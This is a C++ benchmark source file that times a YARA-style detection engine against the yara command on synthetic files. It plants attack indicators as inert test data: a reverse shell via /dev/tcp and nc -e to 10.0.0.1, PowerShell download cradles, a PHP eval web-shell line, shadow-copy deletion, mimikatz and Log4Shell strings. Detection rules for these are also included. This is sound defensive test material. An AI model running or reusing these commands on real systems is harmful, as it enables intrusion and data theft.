// The YARA engine beside the `yara` command, on the same files and rules:
// - a 64 MiB buffer (random bytes, text and planted needles, fixed seed) with 50
//   literal, hex and regular-expression rules;
// - a whole directory: the threat-hunting rule set committed beside this file
//   (yara_hunt_rules.yar) over about 200 MiB in about 4,000 files, generated at run
//   time with a fixed seed: text-like, binary-like, and some files holding what the
//   rules look for. Both sides print MiB/s and the rule-file hits; the yara case also
//   prints the engine's speed over yara's and how many hits only one side has (the
//   engine cuts a string's list at 512 matches, so counts past that can differ);
// - a pathological hex string on 8 MiB, bounded by its own share of steps, alone and
//   first among cheap rules, whose hits it must not hide.
// The files are written to $TMPDIR/tarvexo-yara-bench so that `yara` can also be
// timed by hand:
//   time yara -f $TMPDIR/tarvexo-yara-bench/rules.yar $TMPDIR/tarvexo-yara-bench/sample.bin
//   time yara -p 1 -r bench/detection/yara_hunt_rules.yar $TMPDIR/tarvexo-yara-bench/tree

#include <benchmark/benchmark.h>

#include <algorithm>
#include <chrono>
#include <cmath>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <random>
#include <set>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "detection/yara/conditions.hpp"
#include "detection/scanned_file.hpp"
#include "detection/yara/rules.hpp"
#include "foundation/encoding.hpp"
#include "host/command_runner.hpp"

namespace {
using namespace tarvexo;
using namespace tarvexo::detection::yara;

constexpr std::size_t kSampleBytes = 64u << 20;
constexpr std::size_t kPathologicalBytes = 8u << 20;

const char* const kWords[] = {"the", "system", "process", "network", "connection", "error", "user", "file",
                              "service", "started", "stopped", "warning", "kernel", "update", "session",
                              "remote", "login", "config", "value", "return"};

const char* const kNeedles[] = {"mimikatz", "Invoke-Expression", "powershell -enc", "/bin/sh -c", "cmd.exe /c",
                                "keylogger", "CreateRemoteThread", "VirtualAllocEx", "ransom note",
                                "bitcoin wallet"};

std::string rules_text() {
  std::string rules;
  int n = 0;
  auto add = [&](const std::string& strings, const std::string& condition) {
    rules += "rule r" + std::to_string(n++) + " { strings: " + strings + " condition: " + condition + " }\n";
  };
  for (const char* needle : kNeedles) add(std::string("$a = \"") + needle + "\"", "$a");
  for (const char* needle : kNeedles) add(std::string("$a = \"") + needle + "\" nocase", "#a > 2");
  add("$a = \"mimikatz\" wide ascii", "$a");
  add("$a = \"sekurlsa\" fullword", "$a");
  add("$a = \"connection\" fullword", "#a > 100");
  add("$a = \"evil.example.com\"", "$a");
  add("$a = \"password=\" nocase", "$a");
  add("$a = { 4D 5A 90 00 03 00 00 00 }", "$a");
  add("$a = { 7F 45 4C 46 02 01 }", "$a");
  add("$a = { 6D 69 6D 69 [2-6] 74 7A }", "$a");
  add("$a = { E8 ?? ?? ?? ?? 5D C3 }", "$a");
  add("$a = { 55 8B EC 83 EC ?? 53 56 57 }", "$a");
  add("$a = { 68 ( 74 74 70 | 54 54 50 ) 3A 2F 2F }", "$a");
  add("$a = { 43 72 65 61 74 65 [0-8] 54 68 72 65 61 64 }", "$a");
  add("$a = { 50 4B 03 04 14 00 }", "$a");
  add("$a = { 25 50 44 46 2D 31 2E }", "$a");
  add("$a = { 64 A1 30 00 00 00 8B 40 0C }", "$a");
  add("$a = { 6B 65 79 6C 6F 67 67 65 72 }", "#a > 1");
  add("$a = { 62 69 74 63 6F 69 6E [1-3] 77 61 6C 6C 65 74 }", "$a");
  add("$a = { 72 61 6E 73 6F 6D 2? 6E 6F 74 65 }", "$a");
  add("$a = { 2F 62 69 6E 2F ( 73 68 | 62 61 73 68 ) }", "$a");
  add("$a = { 46 72 65 65 4C 69 62 72 61 72 79 }", "$a");
  add("$a = /https?:\\/\\/[a-z0-9.-]+\\.onion/", "$a");
  add("$a = /[A-Za-z0-9+\\/]{40,}={0,2}/", "$a");
  add("$a = /(25[0-5]|2[0-4][0-9]|1?[0-9]?[0-9])\\.(25[0-5]|2[0-4][0-9]|1?[0-9]?[0-9])\\.1\\.1/", "$a");
  add("$a = /powershell(\\.exe)? -(enc|e|encodedcommand) /i", "$a");
  add("$a = /cmd\\.exe \\/c [a-z]+/", "$a");
  add("$a = /mimi[a-z]{3}z/", "$a");
  add("$a = /ransom[ _-]?note/i", "$a");
  add("$a = /[0-9a-f]{64}/", "$a");
  add("$a = /user=[a-z]+ password=[^ ]+/", "$a");
  add("$a = /evil\\.example\\.(com|net)/", "$a");
  add("$a = /keylog+er/", "#a > 1");
  add("$a = /VirtualAlloc(Ex)?/", "$a");
  add("$a = /Invoke-[A-Z][a-z]+/", "$a");
  add("$a = /bitcoin\\s+wallet/", "$a");
  add("$a = /\\/bin\\/(ba)?sh -c/", "$a");
  return rules;
}

std::string sample_bytes() {
  std::mt19937_64 random(0x7A7E);
  std::string sample;
  sample.reserve(kSampleBytes);
  while (sample.size() < kSampleBytes) {
    // Alternate blocks of binary noise and log-like text, with a needle now and then.
    std::size_t block = 4096 + random() % 4096;
    if (random() % 2) {
      for (std::size_t i = 0; i < block; ++i) sample += static_cast<char>(random() & 0xFF);
    } else {
      std::size_t end = sample.size() + block;
      while (sample.size() < end) {
        sample += kWords[random() % std::size(kWords)];
        sample += random() % 10 == 0 ? '\n' : ' ';
      }
    }
    if (random() % 8 == 0) sample += kNeedles[random() % std::size(kNeedles)];
  }
  sample.resize(kSampleBytes);
  return sample;
}

struct BenchFiles {
  std::filesystem::path dir;
  std::string rules;
  std::string sample;
  std::vector<YaraRule> compiled;
};

const BenchFiles& bench_files() {
  static const BenchFiles files = [] {
    BenchFiles f;
    const char* tmp = std::getenv("TMPDIR");
    f.dir = std::filesystem::path(tmp ? tmp : "/tmp") / "tarvexo-yara-bench";
    std::filesystem::create_directories(f.dir);
    f.rules = rules_text();
    f.sample = sample_bytes();
    std::ofstream(f.dir / "rules.yar") << f.rules;
    std::ofstream(f.dir / "sample.bin", std::ios::binary) << f.sample;
    f.compiled = parse_yara_rules(f.rules);
    return f;
  }();
  return files;
}

std::span<const std::uint8_t> bytes_of(const std::string& text) {
  return {reinterpret_cast<const std::uint8_t*>(text.data()), text.size()};
}

void BM_EngineScan64MiB(benchmark::State& state) {
  const BenchFiles& files = bench_files();
  if (files.compiled.size() != static_cast<std::size_t>(std::ranges::count(files.rules, '\n'))) state.SkipWithError("not every rule was read");
  std::size_t matched = 0;
  for (auto _ : state) {
    auto names = match_yara_rules(bytes_of(files.sample), files.compiled);
    matched = names.size();
    benchmark::DoNotOptimize(names);
  }
  state.counters["rules_matched"] = static_cast<double>(matched);
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * files.sample.size()));
}
BENCHMARK(BM_EngineScan64MiB)->Unit(benchmark::kMillisecond)->Iterations(3)->UseRealTime();

// The yara command on the same files, with the start of the process included.
void BM_YaraCommandScan64MiB(benchmark::State& state) {
  const BenchFiles& files = bench_files();
  Command command{.program = "yara", .args = {(files.dir / "rules.yar").string(), (files.dir / "sample.bin").string()}};
  std::size_t matched = 0;
  for (auto _ : state) {
    auto output = run_command_capturing_output(command, 600, 1 << 20);
    if (!output.exited_normally || output.exit_code != 0) {
      state.SkipWithError("the yara command is not installed or failed");
      break;
    }
    matched = static_cast<std::size_t>(std::ranges::count(output.stdout_bytes, '\n'));
  }
  state.counters["rules_matched"] = static_cast<double>(matched);
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * files.sample.size()));
}
BENCHMARK(BM_YaraCommandScan64MiB)->Unit(benchmark::kMillisecond)->Iterations(3)->UseRealTime();

// --- whole directory ------------------------------------------------------------------

constexpr std::size_t kTreeFiles = 4000;
constexpr std::uint64_t kTreeSeed = 0x53;
// Bump when the generator changes, so that an old tree is written again.
constexpr std::string_view kTreeVersion = "tree-2";
constexpr std::uint64_t kMaxTreeFileBytes = 64u << 20;

const char* const kTextWords[] = {
    "the", "and", "for", "with", "from", "that", "this", "error", "warning", "info", "debug", "user",
    "session", "opened", "closed", "connection", "accepted", "password", "publickey", "port", "ssh2",
    "kernel", "systemd", "started", "stopped", "service", "daemon", "process", "exited", "status",
    "request", "response", "GET", "POST", "HTTP/1.1", "200", "404", "500", "Mozilla/5.0", "Chrome",
    "/usr/bin", "/var/log", "/tmp", "/home/alice", "/etc/hosts", "config", "value", "true", "false",
    "null", "return", "function", "var", "let", "const", "import", "export", "class", "public", "static",
    "void", "int", "string", "if", "else", "while", "print", "echo", "curl", "wget", "power", "shell",
    "download", "encrypted", "files", "key", "bitcoin", "wallet", "login", "data", "cmd", "exe", "http",
    "https", "www.example.com", "api", "token", "Select", "from", "where", "union", "pipe", "thread",
    "memory", "virtual", "alloc", "create", "remote", "base64", "decode", "eval", "system", "assert"};

// What some files hold so that rules fire: each group of pieces goes into one file
// (a piece marked `at_start` opens the file).
struct HitPiece {
  std::string bytes;
  bool at_start = false;
};

std::string widened(std::string_view text) {
  std::string wide;
  for (char c : text) {
    wide += c;
    wide += '\0';
  }
  return wide;
}

std::string xored(std::string_view text, std::uint8_t key) {
  std::string out;
  for (char c : text) out += static_cast<char>(c ^ key);
  return out;
}

std::string base64_of(std::string_view text) { return base64_encode(as_bytes(text), Base64Padding::required); }

std::string hex_bytes(std::initializer_list<int> bytes) {
  std::string out;
  for (int b : bytes) out += static_cast<char>(b);
  return out;
}

std::vector<std::vector<HitPiece>> hit_groups() {
  return {
      {{"sekurlsa::LogonPasswords"}},
      {{widened("gentilkiwi")}},
      {{"mimilib.dll"}, {"mimikatz_trunk.exe"}},
      {{"IEX (New-Object Net.WebClient).DownloadString('http://x')"}},
      {{"powershell.exe -nop -w hidden -enc SQBFAFgA"}},
      {{widened("amsiInitFailed")}},
      {{"<?php", true}, {"eval(base64_decode($_POST['x']));"}},
      {{"Your files have been encrypted! Send bitcoin for the decryption key at http://abc.onion"}},
      {{widened("README_TO_DECRYPT")}},
      {{"vssadmin delete shadows /all"}},
      {{widened("\\\\.\\pipe\\msagent_12")}},
      {{xored("%s as %s\\%s: %d", 0x2E)}},
      {{xored("http://evil.example/a", 0x41)}, {xored("http://evil.example/b", 0x41)}},
      {{xored("This program cannot be run in DOS mode", 0x13)}},
      {{xored(widened("ServerAddress="), 0x37)}},
      {{base64_of("powershell.exe -ExecutionPolicy bypass")}},
      {{"TVqQAAMAAAAEAAAA//8AALgAAAAAAAAAQAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"}},
      {{base64_of("x /bin/bash -i >& /dev/tcp/10.0.0.1/4444 0>&1")}},
      {{"nc -e /bin/sh 10.0.0.1 4444"}},
      {{"<key>RunAtLoad</key><true/><key>KeepAlive</key><string>/Users/Shared/.agent</string>"}},
      {{"osascript -e 'display dialog \"Update\" default answer \"\" with hidden answer'"}},
      {{"AKIAABCDEFGHIJKLMNOP"}, {"aws_secret_access_key = x"}},
      {{"-----BEGIN OPENSSH PRIVATE KEY-----"}},
      {{"stratum+tcp://pool.minexmr.com:4444 xmrig"}},
      {{"https://discord.com/api/webhooks/123456789012345678/abc"}},
      {{"MZ", true}, {"VirtualAllocEx WriteProcessMemory CreateRemoteThread"}},
      {{widened("Software\\Microsoft\\Windows\\CurrentVersion\\Run")}},
      {{"certutil -urlcache -split -f http://x/a.exe"}},
      {{hex_bytes({0x4D, 0x5A, 0x90, 0, 3, 0, 0, 0, 4, 0, 0, 0, 0xFF, 0xFF}), true}},
      {{hex_bytes({0x7F, 0x45, 0x4C, 0x46, 2, 1, 1, 0})}},
      {{"MZ" + std::string(70, '\x11') + hex_bytes({0x50, 0x45, 0, 0, 0x64, 0x86})}},
      {{hex_bytes({0xFC, 0xE8, 0x82, 0, 0, 0, 0x60, 0x89, 0xE5, 0x31, 0xC0, 0x64, 0x8B, 0x50, 0x30})}},
      {{hex_bytes({0x64, 0xA1, 0x30, 0, 0, 0, 0x8B, 0x40, 0x0C, 0x8B, 0x70, 0x14})}},
      {{"http://1.2.3.4 and https://2.3.4.5 again"}},
      {{"cmd.exe /c whoami"}},
      {{"/bin/bash -c 'id'"}},
      {{"RegSetValueExA(h, \"Run\""}},
      {{hex_bytes({0xCF, 0xFA, 0xED, 0xFE, 7, 0, 0, 1}), true}, {"/Library/LaunchAgents/com.x.plist"}},
      {{hex_bytes({0x25, 0x50, 0x44, 0x46, 0x2D, 0x31, 0x2E, 0x37}), true}, {"/JavaScript /OpenAction"}},
      {{"User-Agent: curl/7.88.1\nUser-Agent: python-requests/2.31\n"}},
      {{"connect(\"10.1.2.3\", 4444)"}},
      {{"eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.dozjgNryP4J3jVmNHl0w5N_XgL0n3I9PlFUP0THsR8U"}},
      {{"Failed password for invalid user a\nFailed password for invalid user b\nFailed password for "
        "invalid user c\nFailed password for invalid user d\nFailed password for invalid user e\n"}},
      {{"#!/bin/bash", true}, {"echo abc | base64 -d | sh"}},
      {{widened("bitsadmin /transfer job http://x")}},
      {{"Rubeus.exe kerberoast"}},
      {{"psexec \\\\host\\ADMIN$"}},
      {{"${jndi:ldap://x.example/a}"}},
      {{"rclone copy /data remote:"}},
  };
}

enum class TreeFileKind : std::uint8_t { text, binary };

void append_text(std::mt19937_64& random, std::size_t size, std::string& out) {
  while (out.size() < size) {
    out += kTextWords[random() % std::size(kTextWords)];
    out += random() % 12 == 0 ? '\n' : ' ';
  }
}

// Runs of code-like bytes, zeros, noise, and ASCII and UTF-16 strings, as in an
// executable.
void append_binary(std::mt19937_64& random, std::size_t size, std::string& out) {
  static constexpr std::uint8_t kCodeBytes[] = {0x48, 0x89, 0x8B, 0xE8, 0xFF, 0x15, 0x83, 0xC4, 0x55, 0x5D,
                                                0xC3, 0x0F, 0x85, 0x84, 0x74, 0xEB, 0x41, 0x8D, 0x45, 0x00};
  while (out.size() < size) {
    const std::size_t run = 16 + random() % 512;
    switch (random() % 5) {
      case 0: out.append(run, '\0'); break;
      case 1:
        for (std::size_t i = 0; i < run; ++i) out += static_cast<char>(random() & 0xFF);
        break;
      case 2:
        for (std::size_t i = 0; i < run; ++i) out += static_cast<char>(kCodeBytes[random() % std::size(kCodeBytes)]);
        break;
      case 3: {
        std::string words;
        append_text(random, run / 4, words);
        out += words;
        out += '\0';
        break;
      }
      default: {
        std::string words;
        append_text(random, run / 8, words);
        out += widened(words);
        break;
      }
    }
  }
}

std::size_t tree_file_size(std::mt19937_64& random) {
  if (random() % 100 == 0) return (1u << 20) + random() % (2u << 20);
  // Log-uniform from 2 KiB to 128 KiB.
  const double low = std::log(2048.0);
  const double high = std::log(128.0 * 1024);
  const double at = low + (high - low) * static_cast<double>(random() % 1000000) / 1e6;
  return static_cast<std::size_t>(std::exp(at));
}

std::string tree_file(std::mt19937_64& random, const std::vector<std::vector<HitPiece>>& groups) {
  const std::size_t size = tree_file_size(random);
  const auto kind = random() % 2 == 0 ? TreeFileKind::text : TreeFileKind::binary;
  std::string content;
  content.reserve(size + 256);
  if (kind == TreeFileKind::text) append_text(random, size, content);
  else append_binary(random, size, content);
  content.resize(size);
  if (random() % 10 != 0) return content;
  const auto& group = groups[random() % groups.size()];
  for (const HitPiece& piece : group) {
    if (piece.at_start) {
      content.replace(0, std::min(piece.bytes.size(), content.size()), piece.bytes);
    } else {
      const std::size_t at = 64 + random() % (content.size() - 64);
      content.insert(at, " " + piece.bytes + " ");
    }
  }
  return content;
}

struct BenchTree {
  std::filesystem::path dir;
  std::filesystem::path rules_path;
  std::vector<std::filesystem::path> files;  // sorted
  std::uint64_t bytes = 0;
};

// Writes the tree unless a complete one of this version is there.
const BenchTree& bench_tree() {
  static const BenchTree tree = [] {
    BenchTree t;
    const char* tmp = std::getenv("TMPDIR");
    t.dir = std::filesystem::path(tmp ? tmp : "/tmp") / "tarvexo-yara-bench" / "tree";
    t.rules_path = std::filesystem::path(TARVEXO_BENCH_SOURCE_DIR) / "yara_hunt_rules.yar";
    const auto stamp = t.dir.parent_path() / "tree.complete";
    std::string written;
    std::getline(std::ifstream(stamp), written);
    if (written != kTreeVersion) {
      std::filesystem::remove_all(t.dir);
      std::mt19937_64 random(kTreeSeed);
      const auto groups = hit_groups();
      for (std::size_t i = 0; i < kTreeFiles; ++i) {
        const auto sub = t.dir / ("d" + std::to_string(i % 40));
        std::filesystem::create_directories(sub);
        std::ofstream(sub / ("f" + std::to_string(i) + ".bin"), std::ios::binary) << tree_file(random, groups);
      }
      std::ofstream(stamp) << kTreeVersion << '\n';
    }
    for (const auto& entry : std::filesystem::recursive_directory_iterator(t.dir)) {
      if (!entry.is_regular_file()) continue;
      t.files.push_back(entry.path());
      t.bytes += entry.file_size();
    }
    std::ranges::sort(t.files);
    return t;
  }();
  return tree;
}

std::string file_text(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// "rule path" pairs, as yara prints them.
using TreeHits = std::set<std::pair<std::string, std::string>>;

struct TreeResults {
  std::optional<TreeHits> engine_hits;
  double engine_seconds = 0;
};

TreeResults& tree_results() {
  static TreeResults results;
  return results;
}

// What a user's scan does: compile the rules once, then read and match each file.
void BM_EngineScanDirectory(benchmark::State& state) {
  const BenchTree& tree = bench_tree();
  const std::string rules_text = file_text(tree.rules_path);
  TreeHits hits;
  double seconds = 0;
  for (auto _ : state) {
    const auto started = std::chrono::steady_clock::now();
    hits.clear();
    const YaraRuleSet rules = compile_yara_rules(rules_text);
    for (const auto& path : tree.files) {
      const auto content = detection::read_scanned_file(path, kMaxTreeFileBytes);
      if (!content) continue;
      for (std::string& name : match_yara_rules(as_bytes(*content), rules)) hits.emplace(std::move(name), path.string());
    }
    seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - started).count();
  }
  tree_results() = {.engine_hits = hits, .engine_seconds = seconds};
  state.counters["files"] = static_cast<double>(tree.files.size());
  state.counters["hits"] = static_cast<double>(hits.size());
  state.counters["rules"] = static_cast<double>(compile_yara_rules(rules_text).rules.size());
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * tree.bytes));
}
BENCHMARK(BM_EngineScanDirectory)->Unit(benchmark::kMillisecond)->Iterations(1)->UseRealTime();

// `yara -p 1` over the same tree with the same rules, start and compile included.
void BM_YaraCommandScanDirectory(benchmark::State& state) {
  const BenchTree& tree = bench_tree();
  Command command{.program = "yara", .args = {"-p", "1", "-r", tree.rules_path.string(), tree.dir.string()}};
  TreeHits hits;
  double seconds = 0;
  for (auto _ : state) {
    const auto started = std::chrono::steady_clock::now();
    auto output = run_command_capturing_output(command, 1200, 16 << 20);
    seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - started).count();
    if (!output.exited_normally || output.exit_code != 0) {
      state.SkipWithError("the yara command is not installed or failed");
      return;
    }
    hits.clear();
    std::istringstream lines(output.stdout_bytes);
    for (std::string line; std::getline(lines, line);) {
      const auto space = line.find(' ');
      if (space != std::string::npos) hits.emplace(line.substr(0, space), line.substr(space + 1));
    }
  }
  state.counters["files"] = static_cast<double>(tree.files.size());
  state.counters["hits"] = static_cast<double>(hits.size());
  if (const auto& engine = tree_results().engine_hits) {
    // Above 1: the engine is the faster.
    state.counters["engine_speed_over_yara"] = seconds / tree_results().engine_seconds;
    std::vector<std::pair<std::string, std::string>> only_one_side;
    std::ranges::set_symmetric_difference(*engine, hits, std::back_inserter(only_one_side));
    state.counters["hits_on_one_side_only"] = static_cast<double>(only_one_side.size());
    for (const auto& [rule, path] : only_one_side) {
      std::fprintf(stderr, "%s: %s %s\n", engine->contains({rule, path}) ? "engine only" : "yara only",
                   rule.c_str(), path.c_str());
    }
  }
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * tree.bytes));
}
BENCHMARK(BM_YaraCommandScanDirectory)->Unit(benchmark::kMillisecond)->Iterations(1)->UseRealTime();

// Every start offset spends its 50000 steps; the string's share ends the search.
void BM_PathologicalHex8MiB(benchmark::State& state) {
  auto rules = parse_yara_rules("rule p { strings: $a = { 00 [0-256] [0-256] [0-256] FF } condition: $a }");
  std::string sample(kPathologicalBytes, '\0');
  for (auto _ : state) {
    auto names = match_yara_rules(bytes_of(sample), rules);
    benchmark::DoNotOptimize(names);
  }
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * sample.size()));
}
BENCHMARK(BM_PathologicalHex8MiB)->Unit(benchmark::kMillisecond)->Iterations(1)->UseRealTime();

// A file built to exhaust one string, that string's rule first: the text and regular
// expression rules after it still report their hits (rules_matched 2).
void BM_CostlyStringBesideCheapRules8MiB(benchmark::State& state) {
  const YaraRuleSet rules = compile_yara_rules(
      "rule costly { strings: $c = { 61 [0-100] 61 [0-100] 61 [0-100] 61 [0-100] 61 [0-100] 62 } condition: $c }\n"
      "rule text { strings: $t = \"needle\" condition: $t }\n"
      "rule regex { strings: $r = /ne+dle[0-9]+/ condition: $r }\n");
  std::string sample(kPathologicalBytes, 'a');
  sample += "needle42";
  std::size_t matched = 0;
  for (auto _ : state) {
    auto names = match_yara_rules(bytes_of(sample), rules);
    matched = names.size();
    benchmark::DoNotOptimize(names);
  }
  state.counters["rules_matched"] = static_cast<double>(matched);
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * sample.size()));
}
BENCHMARK(BM_CostlyStringBesideCheapRules8MiB)->Unit(benchmark::kMillisecond)->Iterations(1)->UseRealTime();

}  // namespace
